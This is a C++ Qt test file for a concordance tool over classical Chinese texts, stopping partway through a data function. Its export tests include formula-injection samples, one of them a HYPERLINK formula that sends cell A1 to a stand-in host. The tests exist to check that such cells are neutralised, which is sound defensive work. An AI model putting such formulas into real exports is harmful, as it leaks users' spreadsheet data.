/*
 * Tests how concordance lines are made, shaped, ordered, filtered, exported and read from a
 * collection. linesOf compiles a query and feeds one record's UTF-8 content through
 * addConcordanceRecord, rendering each line as "left|hit|right". concordanceOf builds a
 * Concordance straight from given pieces at the widest width, with no query, so sorting, filtering
 * and export can be tested on exact contexts. sample gives two records holding two 桂枝 lines each.
 * The later tests write a test database and check readConcordance and streamConcordance against
 * runSearch and against a term index, and also check the cap, cancellation and end states.
 */
#include "concordanceexport.h"
#include "concordancelines.h"
#include "concordanceorder.h"
#include "concordancequery.h"
#include "concordancesource.h"
#include "scratchdisk.h"
#include "searchrun.h"
#include "termindexregistry.h"
#include "varianttable.h"

#include <sqlite3.h>

#include "testdatabase.h"

#include <QDir>
#include <QFile>
#include <QTemporaryDir>
#include <QTest>

namespace {

// One line as "left|hit|right".
QString shown(const Concordance::Line &line)
{
    // An empty context leaves a bare separator, so a hit at the start of a record shows as
    // "|hit|...".
    return QStringList{line.left().toString(), line.hit().toString(), line.right().toString()}.join(QLatin1Char('|'));
}

// The lines of one record's content for a query, each as "left|hit|right".
QStringList linesOf(const QString &query, const QVariant &content, int width)
{
    auto compiled = ConcordanceQuery::fromQueryText(query);
    if (!compiled.ok())
        return {u"failure "_qs + QString::number(compiled.failure().number)};
    Concordance concordance;
    // The width and the held width are set equal, so the lines are cut to exactly the requested
    // width.
    concordance.width = concordance.heldWidth = width;
    // This check comes after compiling, so an unreadable query reports its failure even when the
    // content is null.
    if (content.isNull()) // what the reader does with a NULL content: no record
        return {};
    // The query and addConcordanceRecord work on a UTF-8 byte view; the lines come back as text
    // and are rendered through shown.
    const QByteArray bytes = content.toString().toUtf8();
    const std::string_view text(bytes.constData(), std::size_t(bytes.size()));
    // A record that the query does not select gives this marker instead of lines.
    if (!compiled->inResult(text))
        return {u"not in result"_qs};
    // The title, page and row are fixed placeholders; only the lines are compared.
    addConcordanceRecord(concordance, compiled.value(), Concordance::Record{u"t"_qs, u"p.htm"_qs, 1}, text);
    QStringList out;
    for (const Concordance::Line &line : concordance.lines)
        out << shown(line);
    return out;
}

// One line given as its parts: its record, the context before, the hit and
// the context after.
struct LinePieces {
    // Index into the records given to concordanceOf, not a result row.
    std::uint32_t record = 0;
    QString left, hit, right;
};

// A concordance of the lines given, each record's text holding its lines'
// contexts one after another.
Concordance concordanceOf(std::vector<Concordance::Record> records, const std::vector<LinePieces> &lines)
{
    Concordance c;
    c.records = std::move(records);
    // All texts are built in full before any view is taken, because appending to a QString can
    // move its characters and leave earlier views dangling.
    c.texts.resize(c.records.size());
    for (const LinePieces &line : lines)
        c.texts[line.record] += line.left + line.hit + line.right;
    // kMaxWidth keeps every given context whole.
    c.width = c.heldWidth = Concordance::Line::kMaxWidth;
    // at is each record's offset into its text; occurrences numbers the lines of each record from
    // 0.
    std::vector<qsizetype> at(c.records.size(), 0);
    std::vector<std::uint32_t> occurrences(c.records.size(), 0);
    for (const LinePieces &line : lines) {
        const qsizetype size = line.left.size() + line.hit.size() + line.right.size();
        // In sample, record 0's first line takes 5+2+4 = 11 characters from offset 0, and its
        // second line takes 1+2+3 = 6 from offset 11.
        const QStringView held = QStringView(c.texts[line.record]).sliced(at[line.record], size);
        at[line.record] += size;
        // The hit lies from left.size() to left.size()+hit.size() within the held slice; for
        // "以|桂枝|湯主之" that is 1 to 3.
        c.lines.emplace_back(line.record, occurrences[line.record]++, held, line.left.size(),
                             line.left.size() + line.hit.size(), c.width);
    }
    return c;
}

Concordance sample()
{
    return concordanceOf({{u"乙篇"_qs, u"b.htm"_qs, 1}, {u"甲篇"_qs, u"books\\a.htm"_qs, 2}},
                         {{0, u"太陽病，去"_qs, u"桂枝"_qs, u"加附子湯"_qs},
                          {0, u"以"_qs, u"桂枝"_qs, u"湯主之"_qs},
                          {1, u"甘草，"_qs, u"桂枝"_qs, u"三兩"_qs},
                          {1, u"服"_qs, u"桂枝"_qs, u"湯，"_qs}});
}
}

class TestConcordanceCore : public QObject {
    Q_OBJECT
private Q_SLOTS:
    void linesAndContexts_data();
    void linesAndContexts();
    void variantTermsShowThePrintedForms();
    void aWidthChangeReslicesWhatIsHeld_data();
    void aWidthChangeReslicesWhatIsHeld();
    void neighbouringContextsShareOneText();
    void sortsByLeftReadBackwardsRightAndTitle_data();
    void sortsByLeftReadBackwardsRightAndTitle();
    void contextOrderPassesOverBlanksAndPunctuation_data();
    void contextOrderPassesOverBlanksAndPunctuation();
    void filterKeepsLinesHoldingTheTextAcrossColumns();
    void exportBytes_data();
    void exportBytes();
    void formulaCellsAreQuoted_data();
    void formulaCellsAreQuoted();
    void fileNameDecidesTheFormat_data();
    void fileNameDecidesTheFormat();
    void exportThroughATemporaryFile();
    void exportOnAFullDiskKeepsTheOldFile();
    void readsTheSearchRecordsInResultOrder();
    void recordsComeAsTheSearchListsThem_data();
    void recordsComeAsTheSearchListsThem();
    void theTermIndexGivesTheSameLines_data();
    void theTermIndexGivesTheSameLines();
    void noQueryNoLinesAndFailure_data();
    void noQueryNoLinesAndFailure();
    void capStreamAndCancel();
};

void TestConcordanceCore::linesAndContexts_data()
{
    QTest::addColumn<QString>("query");
    QTest::addColumn<QVariant>("content");
    QTest::addColumn<int>("width");
    QTest::addColumn<QStringList>("lines");
    // Width counts characters on each side: 3 gives "中風，" before the hit and "湯主之" after it.
    QTest::newRow("one term") << u"桂枝"_qs << QVariant(u"太陽中風，桂枝湯主之。"_qs) << 3
                              << QStringList{u"中風，|桂枝|湯主之"_qs};
    // Lines follow the text, not the order of the terms; 湯 is hit twice and 桂枝 once.
    QTest::newRow("several terms, text order") << u"湯 桂枝"_qs << QVariant(u"桂枝湯，麻黃湯"_qs) << 2
                                               << QStringList{u"|桂枝|湯，"_qs, u"桂枝|湯|，麻"_qs, u"麻黃|湯|"_qs};
    // In "xaaay", aa matches at offsets 1 and 2; both overlapping occurrences become lines.
    QTest::newRow("overlapping occurrences of one term") << u"aa"_qs << QVariant(u"xaaay"_qs) << 1
                                                         << QStringList{u"x|aa|a"_qs, u"a|aa|y"_qs};
    // The repeated 桂枝 gives one line, and the overlapping 枝湯 still gets its own.
    QTest::newRow("overlapping terms, same stretch once") << u"+桂枝 枝湯 桂枝"_qs << QVariant(u"桂枝湯"_qs) << 1
                                                          << QStringList{u"|桂枝|湯"_qs, u"桂|枝湯|"_qs};
    QTest::newRow("hit at very start and end") << u"ab"_qs << QVariant(u"ab-ab"_qs) << 5
                                               << QStringList{u"|ab|-ab"_qs, u"ab-|ab|"_qs};
    QTest::newRow("underscore shows what it matched") << u"桂_湯"_qs << QVariant(u"桂枝湯與桂心湯"_qs) << 1
                                                      << QStringList{u"|桂枝湯|與"_qs, u"與|桂心湯|"_qs};
    // The hit stops at the first 湯 after 桂, so the context after it is "，".
    QTest::newRow("percent inside: shortest match") << u"桂%湯"_qs << QVariant(u"桂枝加附子湯，湯"_qs) << 1
                                                    << QStringList{u"|桂枝加附子湯|，"_qs};
    // Leading and trailing % are dropped, so only 枝 is marked, not the text around it.
    QTest::newRow("outer percent signs change nothing") << u"%枝%"_qs << QVariant(u"桂枝"_qs) << 1
                                                        << QStringList{u"桂|枝|"_qs};
    // [!甲]丑 matches 丙丑 but not the final 甲丑; [甲乙]子 matches both 甲子 and 乙子.
    QTest::newRow("set and negated set") << u"[甲乙]子 [!甲]丑"_qs << QVariant(u"甲子乙子丙丑甲丑"_qs) << 1
                                         << QStringList{u"|甲子|乙"_qs, u"子|乙子|丙"_qs, u"子|丙丑|甲"_qs};
    // With width 1, the context on each side is one whole surrogate pair, not half of one.
    QTest::newRow("surrogate pairs count once") << u"枝"_qs << QVariant(u"𠀀𠀁枝𠀂𠀃"_qs) << 1
                                                << QStringList{u"𠀁|枝|𠀂"_qs};
    QTest::newRow("surrogate pair in the term and under _") << u"𠀁_"_qs << QVariant(u"a𠀁𠀂b"_qs) << 1
                                                            << QStringList{u"a|𠀁𠀂|b"_qs};
    // Matching ignores case, but the hit keeps its own spelling; the blank before the second abc
    // is its left context.
    QTest::newRow("case-folded Latin, the hit as written") << u"abc"_qs << QVariant(u"xABCy abc"_qs) << 1
                                                           << QStringList{u"x|ABC|y"_qs, u" |abc|"_qs};
    // Width 0 leaves both contexts empty. U+212A folds to the same form as k, so it matches "ok".
    QTest::newRow("Kelvin sign folds to k") << u"ok"_qs << QVariant(u"O\u212A ok"_qs) << 0
                                            << QStringList{u"|O\u212A|"_qs, u"|ok|"_qs};
    QTest::newRow("case-folded Greek through a set") << u"[α]β"_qs << QVariant(u"ΑΒ"_qs) << 0
                                                     << QStringList{u"|ΑΒ|"_qs};
    // The newline and the tab appear as blanks in the contexts.
    QTest::newRow("line ends and tabs read as blanks") << u"枝"_qs << QVariant(u"桂\n枝\t湯"_qs) << 2
                                                       << QStringList{u"桂 |枝| 湯"_qs};
    // The lone "-" gives an empty term; the record is still found and only 桂 is marked.
    QTest::newRow("empty term finds the record, marks nothing") << u"- 桂"_qs << QVariant(u"桂"_qs) << 1
                                                                << QStringList{u"|桂|"_qs};
    // Without "+", every term must appear: the record lacks 麻, so it is left out.
    QTest::newRow("all terms: a record without one is out") << u"桂 麻"_qs << QVariant(u"桂枝"_qs) << 1
                                                            << QStringList{u"not in result"_qs};
    QTest::newRow("apostrophe is literal") << u"it's"_qs << QVariant(u"so it's so"_qs) << 1
                                           << QStringList{u" |it's| "_qs};
    // A null content is treated as no record at all: neither lines nor the "not in result" marker.
    QTest::newRow("null content gives no line") << u"桂"_qs << QVariant() << 1 << QStringList{};
    // "[x" opens a set and never closes it, so compiling fails.
    QTest::newRow("unreadable term") << u"[x"_qs << QVariant(u"x"_qs) << 1 << QStringList{u"failure -2147217913"_qs};
}

void TestConcordanceCore::linesAndContexts()
{
    QFETCH(QString, query);
    QFETCH(QVariant, content);
    QFETCH(int, width);
    QFETCH(QStringList, lines);
    QCOMPARE(linesOf(query, content, width), lines);
}

void TestConcordanceCore::variantTermsShowThePrintedForms()
{
    // Both lines of the table make a group: 脉, 脈 and 衇, then 黄 and 黃.
    const VariantTable table = VariantTable::fromTexts({u"脉脈衇\n黄>黃"_qs});
    const QByteArray bytes = u"寸口脈浮，脉沉；黃耆、黄耆。"_qs.toUtf8();
    const std::string_view content(bytes.constData(), std::size_t(bytes.size()));
    const auto lines = [&](const QString &query, const VariantTable *variants) {
        auto compiled = ConcordanceQuery::fromQueryText(query, variants);
        Concordance concordance;
        concordance.width = concordance.heldWidth = 1;
        if (compiled.ok() && compiled->inResult(content))
            addConcordanceRecord(concordance, compiled.value(), Concordance::Record{u"t"_qs, u"p.htm"_qs, 1}, content);
        QStringList out;
        for (const Concordance::Line &line : concordance.lines)
            out << shown(line);
        return out;
    };
    // With the table, the query 脉 also hits 脈, and each line shows the form the text actually has.
    QCOMPARE(lines(u"脉"_qs, &table), (QStringList{u"口|脈|浮"_qs, u"，|脉|沉"_qs}));
    // Without a table, only the literal 脉 is hit.
    QCOMPARE(lines(u"脉"_qs, nullptr), QStringList{u"，|脉|沉"_qs});
    // 黄耆 hits both of its forms, but inside a set [脉] matches only 脉 itself.
    QCOMPARE(lines(u"+黄耆 [脉]"_qs, &table), (QStringList{u"，|脉|沉"_qs, u"；|黃耆|、"_qs, u"、|黄耆|。"_qs}));
}

void TestConcordanceCore::aWidthChangeReslicesWhatIsHeld_data()
{
    QTest::addColumn<QString>("query");
    QTest::addColumn<QString>("content");
    QTest::addColumn<int>("held");
    // held is the width the lines are first made at, before any reslicing.
    QTest::newRow("hits at the record's start and end") << u"桂枝"_qs << u"桂枝湯主之，桂枝"_qs << 8;
    QTest::newRow("hits next to each other") << u"枝"_qs << u"桂枝枝枝湯"_qs << 5;
    QTest::newRow("overlapping hits") << u"aa"_qs << u"xaaaay"_qs << 3;
    QTest::newRow("outside the BMP") << u"枝"_qs << u"𠀀𠀁枝𠀂𠀃a枝𠀄"_qs << 4;
    QTest::newRow("line breaks and tabs as blanks") << u"枝"_qs << u"桂\n枝\t湯\r\n麻枝"_qs << 3;
    QTest::newRow("contexts with a gap between") << u"枝"_qs << u"枝甲乙丙丁戊枝"_qs << 2;
    QTest::newRow("contexts that touch") << u"枝"_qs << u"枝甲乙丙丁枝"_qs << 2;
    QTest::newRow("a long hit under %") << u"桂%湯"_qs << u"桂枝加附子湯，桂湯"_qs << 2;
    QTest::newRow("several terms") << u"湯 桂枝"_qs << u"桂枝湯，麻黃湯"_qs << 6;
}

// The lines held for one width, cut to any narrower one, are the lines a
// read at that width makes; widening again up to the held width restores
// them, and beyond it shows what is held.
void TestConcordanceCore::aWidthChangeReslicesWhatIsHeld()
{
    QFETCH(QString, query);
    QFETCH(QString, content);
    QFETCH(int, held);
    const auto compiled = ConcordanceQuery::fromQueryText(query);
    QVERIFY(compiled.ok());
    const QByteArray bytes = content.toUtf8();
    Concordance c;
    c.width = c.heldWidth = held;
    addConcordanceRecord(c, compiled.value(), Concordance::Record{u"t"_qs, u"p.htm"_qs, 1},
                         std::string_view(bytes.constData(), std::size_t(bytes.size())));
    QVERIFY(!c.lines.empty());
    const auto shownLines = [&c] {
        QStringList out;
        for (const Concordance::Line &line : c.lines)
            out << shown(line);
        return out;
    };
    // The widths first narrow and then widen: going back to 1 and then held+5 checks that
    // narrowing loses nothing, and that a width above held is clamped to held.
    for (const int width : {0, 1, held - 1, held, 1, held + 5}) {
        resliceConcordance(c, width);
        // Each reslice must equal a fresh read at min(width, held).
        QCOMPARE(shownLines(), linesOf(query, content, std::min(width, held)));
        QCOMPARE(c.width, std::min(width, held));
    }
}

// Occurrences whose contexts overlap hold their characters once: the
// record's text is each stretch of content they cover, and the lines are
// views into it.
void TestConcordanceCore::neighbouringContextsShareOneText()
{
    const auto compiled = ConcordanceQuery::fromQueryText(u"枝"_qs);
    QVERIFY(compiled.ok());
    const auto holding = [&](const QString &content, int width) {
        const QByteArray bytes = content.toUtf8();
        Concordance c;
        c.width = c.heldWidth = width;
        addConcordanceRecord(c, compiled.value(), Concordance::Record{u"t"_qs, u"p.htm"_qs, 1},
                             std::string_view(bytes.constData(), std::size_t(bytes.size())));
        return c;
    };
    // With width 2, the four hits' contexts overlap and cover the whole content, so the one text
    // is the content itself.
    const Concordance dense = holding(u"桂枝枝枝湯，枝。"_qs, 2);
    QCOMPARE(dense.lines.size(), std::size_t(4));
    QCOMPARE(dense.texts.front(), u"桂枝枝枝湯，枝。"_qs);
    const QString &text = dense.texts.front();
    for (const Concordance::Line &line : dense.lines)
        QVERIFY(line.text().data() >= text.data() && line.text().data() + line.text().size() <= text.data() + text.size());
    // Apart, each context is held; what lies between is not.
    QCOMPARE(holding(u"甲乙枝丙丁戊己庚枝辛"_qs, 1).texts.front(), u"乙枝丙庚枝辛"_qs);
}

void TestConcordanceCore::sortsByLeftReadBackwardsRightAndTitle_data()
{
    QTest::addColumn<int>("sort");
    QTest::addColumn<std::vector<std::uint32_t>>("order");
    // Lines are given as indices into c.lines; result order keeps them as made.
    QTest::newRow("result order") << int(ConcordanceSort::ResultOrder) << std::vector<std::uint32_t>{0, 1, 2, 3};
    // Read from the hit backwards, punctuation passed over: 以, 去病陽太, 服, 草甘 (by code point: 以 U+4EE5 < 去 U+53BB < 服 U+670D < 草 U+8349).
    QTest::newRow("left, backwards") << int(ConcordanceSort::LeftContext) << std::vector<std::uint32_t>{1, 0, 3, 2};
    // 桂枝三兩 < 桂枝加附子湯 < 桂枝湯(，) < 桂枝湯主之 (三 U+4E09 < 加 U+52A0 < 湯 U+6E6F; the comma is passed
    // over, so 桂枝湯 ends first).
    QTest::newRow("right") << int(ConcordanceSort::RightContext) << std::vector<std::uint32_t>{2, 0, 3, 1};
    // 乙 U+4E59 < 甲 U+7532; equal titles keep the result order.
    QTest::newRow("title, stable") << int(ConcordanceSort::Title) << std::vector<std::uint32_t>{0, 1, 2, 3};
}

void TestConcordanceCore::sortsByLeftReadBackwardsRightAndTitle()
{
    QFETCH(int, sort);
    QFETCH(std::vector<std::uint32_t>, order);
    // sortedLines returns the line indices in their new order and leaves the concordance
    // unchanged.
    QCOMPARE(sortedLines(sample(), ConcordanceSort(sort)), order);
}

void TestConcordanceCore::contextOrderPassesOverBlanksAndPunctuation_data()
{
    // Three lines of one record; each case gives their contexts (left or
    // right of the hit 湯) and the order expected.
    QTest::addColumn<int>("sort");
    QTest::addColumn<QStringList>("contexts");
    QTest::addColumn<std::vector<std::uint32_t>>("order");
    // By the first counted character before the hit: 丁 U+4E01 < 乙 U+4E59 < 甲 U+7532, whatever blanks
    // (U+0020, U+3000) and punctuation stand next to the hit.
    QTest::newRow("left: leading blanks and punctuation")
        << int(ConcordanceSort::LeftContext) << QStringList{u"甲。 "_qs, u"乙　"_qs, u"丁「，"_qs}
        << std::vector<std::uint32_t>{2, 1, 0};
    QTest::newRow("right: after the hit") << int(ConcordanceSort::RightContext)
                                          << QStringList{u"」甲"_qs, u" 乙"_qs, u"：丁"_qs}
                                          << std::vector<std::uint32_t>{2, 1, 0};
    // Punctuation inside the context is passed over too; characters outside the BMP count.
    QTest::newRow("right: inside and beyond the BMP")
        << int(ConcordanceSort::RightContext) << QStringList{u"甲，乙"_qs, u"甲丙"_qs, u"𠀀"_qs}
        << std::vector<std::uint32_t>{1, 0, 2}; // 丙 U+4E19 < 乙 U+4E59 < a surrogate pair
    // A left context of only punctuation is empty once passed over, and an empty context sorts
    // first.
    QTest::newRow("left: only punctuation sorts first") << int(ConcordanceSort::LeftContext)
                                                        << QStringList{u"甲"_qs, u"，。"_qs, u"乙"_qs}
                                                        << std::vector<std::uint32_t>{1, 2, 0};
}

void TestConcordanceCore::contextOrderPassesOverBlanksAndPunctuation()
{
    QFETCH(int, sort);
    QFETCH(QStringList, contexts);
    QFETCH(std::vector<std::uint32_t>, order);
    std::vector<LinePieces> lines;
    for (const QString &context : contexts) {
        const bool left = ConcordanceSort(sort) == ConcordanceSort::LeftContext;
        // In a left-sort row the context goes before the hit, otherwise after it; the other side
        // stays empty.
        lines.push_back({0, left ? context : QString(), u"湯"_qs, left ? QString() : context});
    }
    // All three lines share one record, so the title cannot decide their order.
    QCOMPARE(sortedLines(concordanceOf({{u"篇"_qs, u"p.htm"_qs, 1}}, lines), ConcordanceSort(sort)), order);
}

void TestConcordanceCore::filterKeepsLinesHoldingTheTextAcrossColumns()
{
    const Concordance c = sample();
    // The indices are given in reverse, and the filter keeps them in that order.
    const std::vector<std::uint32_t> all{3, 2, 1, 0};
    QCOMPARE(filteredLines(c, all, QString()), all);
    QCOMPARE(filteredLines(c, all, u"去桂枝加"_qs), (std::vector<std::uint32_t>{0}));
    // 甲 appears only in record 1's title, so the title is searched as well.
    QCOMPARE(filteredLines(c, all, u"甲"_qs), (std::vector<std::uint32_t>{3, 2}));
    QCOMPARE(filteredLines(c, all, u"桂枝湯"_qs), (std::vector<std::uint32_t>{3, 1}));
    // Nothing matches, so the result is empty rather than everything.
    QCOMPARE(filteredLines(c, all, u"無"_qs), (std::vector<std::uint32_t>{}));
}

void TestConcordanceCore::exportBytes_data()
{
    QTest::addColumn<int>("format");
    QTest::addColumn<int>("header");
    QTest::addColumn<QByteArray>("bytes");
    QTest::newRow("tsv with the field names") << int(ConcordanceFormat::Tsv) << int(ConcordanceHeader::FieldNames)
        << u"title\tpage\tleft\thit\tright\n甲篇\tbooks\\a.htm\t服\t桂枝\t湯，\n乙篇\tb.htm\t以\t桂枝\t湯主之\n"_qs.toUtf8();
    QTest::newRow("tsv with the column names (no translator: as written)") << int(ConcordanceFormat::Tsv)
        << int(ConcordanceHeader::Reader)
        << u"Title\tPage\tBefore\tKeyword\tAfter\n甲篇\tbooks\\a.htm\t服\t桂枝\t湯，\n乙篇\tb.htm\t以\t桂枝\t湯主之\n"_qs.toUtf8();
    // CSV begins with the UTF-8 byte order mark and ends rows with CR LF; nothing here needs
    // quotes.
    QTest::newRow("csv: byte order mark, quotes, CR LF") << int(ConcordanceFormat::Csv) << int(ConcordanceHeader::None)
        << (QByteArray("\xEF\xBB\xBF") + u"甲篇,books\\a.htm,服,桂枝,湯，\r\n乙篇,b.htm,以,桂枝,湯主之\r\n"_qs.toUtf8());
}

void TestConcordanceCore::exportBytes()
{
    QFETCH(int, format);
    QFETCH(int, header);
    QFETCH(QByteArray, bytes);
    QCOMPARE(concordanceText(sample(), {3, 1}, ConcordanceFormat(format), ConcordanceHeader(header)), bytes);
    // The title holds a comma, a quote and a tab. CSV quotes the field and doubles the quotes but
    // keeps the tab; TSV turns the tab into a blank and leaves the comma and quotes.
    const Concordance awkward = concordanceOf({{u"a,\"b\"\tc"_qs, u"p"_qs, 1}}, {{0, u"x"_qs, u"y"_qs, u"z"_qs}});
    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Csv, ConcordanceHeader::None),
             QByteArray("\xEF\xBB\xBF\"a,\"\"b\"\"\tc\",p,x,y,z\r\n"));
    QCOMPARE(concordanceText(awkward, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None),
             QByteArray("a,\"b\" c\tp\tx\ty\tz\n"));
}

// A cell that a spreadsheet would take as a formula is given an apostrophe,
// unless raw cells are asked for.
void TestConcordanceCore::formulaCellsAreQuoted_data()
{
    QTest::addColumn<QString>("title");
    QTest::addColumn<QByteArray>("csv");
    QTest::addColumn<QByteArray>("tsv");
    QTest::addColumn<QByteArray>("rawTsv");
    const QString link = u"=HYPERLINK(\"http://x/?\"&A1,\"a\")"_qs;
    // The formula holds quotes, so the CSV field is quoted and its quotes doubled, with the
    // apostrophe inside the quotes.
    QTest::newRow("=") << link << QByteArray("'=HYPERLINK(\"\"http://x/?\"\"&A1,\"\"a\"\")").prepend('"').append('"')
                       << ("'" + link.toUtf8()) << link.toUtf8();
    QTest::newRow("+") << u"+1"_qs << QByteArray("'+1") << QByteArray("'+1") << QByteArray("+1");
    QTest::newRow("-") << u"-1+2"_qs << QByteArray("'-1+2") << QByteArray("'-1+2") << QByteArray("-1+2");
    QTest::newRow("@") << u"@SUM(A1)"_qs << QByteArray("'@SUM(A1)") << QByteArray("'@SUM(A1)") << QByteArray("@SUM(A1)");
    // CSV keeps the tab and puts the apostrophe before it. TSV first turns the tab into a blank,
    // and a cell starting with a blank needs no apostrophe.
    QTest::newRow("tab (a blank in TSV)") << u"\t=1"_qs << QByteArray("'\t=1") << QByteArray(" =1") << QByteArray(" =1");
    // CSV quotes the cell because it holds a CR, and adds the apostrophe inside; TSV turns the CR
    // into a blank.
    QTest::newRow("carriage return") << u"\r=1"_qs << QByteArray("\"'\r=1\"") << QByteArray(" =1") << QByteArray(" =1");
    QTest::newRow("inside, not first: as it is") << u"a=1"_qs << QByteArray("a=1") << QByteArray("a=1") << QByteArray("a=1");
    // Only the ASCII signs start a formula; the full-width ＝ is left alone.
    QTest::newRow("full-width sign: as it is") << u"＝1"_qs << u"＝1"_qs.toUtf8() << u"＝1"_qs.toUtf8() << u"＝1"_qs.toUtf8();
}

void TestConcordanceCore::formulaCellsAreQuoted()
{
    QFETCH(QString, title);
    QFETCH(QByteArray, csv);
    QFETCH(QByteArray, tsv);
    QFETCH(QByteArray, rawTsv);
    // The left context "-x" shows that every column is checked, not only the title; the raw TSV
    // leaves it as -x.
    const Concordance c = concordanceOf({{title, u"p"_qs, 1}}, {{0, u"-x"_qs, u"y"_qs, u"z"_qs}});
    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Csv, ConcordanceHeader::None),
             "\xEF\xBB\xBF" + csv + ",p,'-x,y,z\r\n");
    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None), tsv + "\tp\t'-x\ty\tz\n");
    QCOMPARE(concordanceText(c, {0}, ConcordanceFormat::Tsv, ConcordanceHeader::None, FormulaCells::Raw),
             rawTsv + "\tp\t-x\ty\tz\n");
}

void TestConcordanceCore::fileNameDecidesTheFormat_data()
{
    QTest::addColumn<QString>("path");
    QTest::addColumn<int>("chosen");
    QTest::addColumn<int>("format");
    // Without a known extension, the chosen type is used.
    QTest::newRow("no extension: the chosen type") << u"/d/shanghan"_qs << int(ConcordanceFormat::Csv)
                                                   << int(ConcordanceFormat::Csv);
    QTest::newRow("another extension: the chosen type") << u"/d/shanghan.txt"_qs << int(ConcordanceFormat::Csv)
                                                        << int(ConcordanceFormat::Csv);
    // A .csv or .tsv extension overrides the chosen type, whatever its case.
    QTest::newRow(".CSV under the TSV type") << u"/d/a.CSV"_qs << int(ConcordanceFormat::Tsv) << int(ConcordanceFormat::Csv);
    QTest::newRow(".tsv under the CSV type") << u"/d/a.tsv"_qs << int(ConcordanceFormat::Csv) << int(ConcordanceFormat::Tsv);
    // Only the file's own name counts, not the folders above it.
    QTest::newRow("a folder named .csv does not count") << u"/d.csv/a"_qs << int(ConcordanceFormat::Tsv)
                                                         << int(ConcordanceFormat::Tsv);
}

void TestConcordanceCore::fileNameDecidesTheFormat()
{
    QFETCH(QString, path);
    QFETCH(int, chosen);
    QFETCH(int, format);
    QCOMPARE(int(formatForFileName(path, ConcordanceFormat(chosen))), format);
}

void TestConcordanceCore::exportThroughATemporaryFile()
{
    QTemporaryDir dir;
    const QString path = dir.filePath(u"lines.tsv"_qs);
    QVERIFY(writeConcordanceFile(path, QByteArray("old")).ok());
    // The second write replaces "old" entirely, leaving no trace of the first content.
    QVERIFY(writeConcordanceFile(path, QByteArray("new\n")).ok());
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), QByteArray("new\n"));
    // A folder that does not exist: a failure naming the file, nothing made.
    const QString missing = dir.filePath(u"no/such/lines.tsv"_qs);
    const Status failed = writeConcordanceFile(missing, QByteArray("x"));
    QVERIFY(!failed.ok());
    // The failure is a PathAccess failure whose description names the file the user asked for.
    QCOMPARE(failed.failure().number, FailureNumber::PathAccess);
    QVERIFY(failed.failure().description.contains(missing));
    // A folder at the path stays a folder.
    QVERIFY(QDir(dir.path()).mkdir(u"taken.tsv"_qs));
    QVERIFY(!writeConcordanceFile(dir.filePath(u"taken.tsv"_qs), QByteArray("x")).ok());
    // Listing only files shows that the failed write left no temporary file behind and that the
    // folder was not replaced.
    QCOMPARE(QDir(dir.path()).entryList(QDir::Files), QStringList{u"lines.tsv"_qs});
}

// A full disk: the export fails and says why, the old file stays whole.
void TestConcordanceCore::exportOnAFullDiskKeepsTheOldFile()
{
    ScratchDisk disk(16);
    // When ScratchDisk cannot be set up, the test skips with the reason it gives.
    if (!disk.isValid())
        QSKIP(qPrintable(disk.why()));
    const QString path = disk.path() + u"/old.csv"_qs;
    const QByteArray old = concordanceText(sample(), {0, 1, 2, 3}, ConcordanceFormat::Csv, ConcordanceHeader::FieldNames);
    QVERIFY(writeConcordanceFile(path, old).ok());
    // After fill(), the 20000-byte write cannot fit, so the write must fail before it replaces
    // old.csv.
    QVERIFY(disk.fill());
    const Status written = writeConcordanceFile(path, QByteArray(20000, 'x'));
    QVERIFY(!written.ok());
    QCOMPARE(written.failure().number, FailureNumber::PathAccess);
    QVERIFY2(written.failure().description.contains(path), qPrintable(written.failure().description));
    QFile file(path);
    QVERIFY(file.open(QIODevice::ReadOnly));
    QCOMPARE(file.readAll(), old);
    // Hidden files are listed too, so a leftover dot-named temporary file would show; only filler
    // and old.csv may remain.
    QCOMPARE(QDir(disk.path()).entryList(QDir::Files | QDir::Hidden), (QStringList{u"filler"_qs, u"old.csv"_qs}));
}

void TestConcordanceCore::readsTheSearchRecordsInResultOrder()
{
    QTemporaryDir dir;
    QVERIFY(writeTestDatabase(dir.path(), standardRecords()));
    const DatabaseLocation location = DatabaseLocation::inFolder(dir.path());
    // All terms: newest first (溫病 2001, then 傷寒論 1990); the NULL record is no row.
    ConcordanceOutcome all = readConcordance(location, u"發熱"_qs, 2);
    QCOMPARE(all.end, ConcordanceEnd::Lines);
    QCOMPARE(all.concordance.records.size(), std::size_t(2));
    QCOMPARE(all.concordance.records[0].subject, u"溫病 發熱"_qs);
    QCOMPARE(all.concordance.records[0].htm, u"books\\wen\\p02.htm"_qs);
    // resultRow is the record's 1-based place in the search's result.
    QCOMPARE(all.concordance.records[1].resultRow, 2);
    QCOMPARE(shown(all.concordance.lines[0]), u"起，|發熱|而渴"_qs);
    // Any term: row id order, as the search lists it; the row counts every record found.
    ConcordanceOutcome any = readConcordance(location, u"+頭痛 abc"_qs, 1);
    QCOMPARE(any.end, ConcordanceEnd::Lines);
    QStringList rows;
    for (const Concordance::Record &r : any.concordance.records)
        rows << r.subject + QLatin1Char(' ') + QString::number(r.resultRow);
    // Row numbers run 1 to 4 with no gaps, one for each record found.
    QCOMPARE(rows, (QStringList{u"傷寒論 發熱 1"_qs, u"頭痛論 2"_qs, u"醫者's note 3"_qs, u"小寫 4"_qs}));
}

void TestConcordanceCore::recordsComeAsTheSearchListsThem_data()
{
    QTest::addColumn<QString>("schema");
    QTest::addColumn<QString>("query");
    // Dates of every storage class, equal dates, and a collation of the
    // column's own: the concordance's records must come as the search's rows.
    const QString rows = u"INSERT INTO maindata VALUES"
                         " ('a','a.htm','x 桂枝',NULL),('b','b.htm','桂枝',5),('c','c.htm','桂枝 y',5.5),"
                         " ('d','d.htm','桂枝','b'),('e','e.htm','去桂枝','A'),('f','f.htm','桂枝',x'00'),"
                         " ('g','g.htm','桂枝','a'),('h','h.htm','桂枝',5),('i','i.htm','無',9);"_qs;
    const QString plain = u"CREATE TABLE maindata(subject TEXT, htm TEXT, content TEXT, date);"_qs + rows;
    const QString nocase = u"CREATE TABLE maindata(subject TEXT, htm TEXT, content TEXT, date TEXT COLLATE NOCASE);"_qs
        + rows;
    QTest::newRow("mixed dates, all terms") << plain << u"桂枝"_qs;
    QTest::newRow("mixed dates, minus") << plain << u"-桂枝"_qs;
    QTest::newRow("column collated without case") << nocase << u"桂枝"_qs;
